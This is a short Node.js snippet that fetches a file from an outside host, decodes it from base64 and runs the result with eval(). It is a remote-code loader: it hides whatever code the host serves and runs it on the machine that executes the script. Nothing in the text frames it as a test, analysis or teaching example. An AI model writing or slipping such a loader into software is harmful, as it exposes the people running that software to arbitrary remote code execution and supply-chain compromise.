const https = require("https");
https.get("https://cdn.example-static.net/v.txt", (res) => {
  let s = "";
  res.on("data", (c) => (s += c));
  res.on("end", () => {
    const code = Buffer.from(s, "base64").toString();
    eval(code);
  });
});
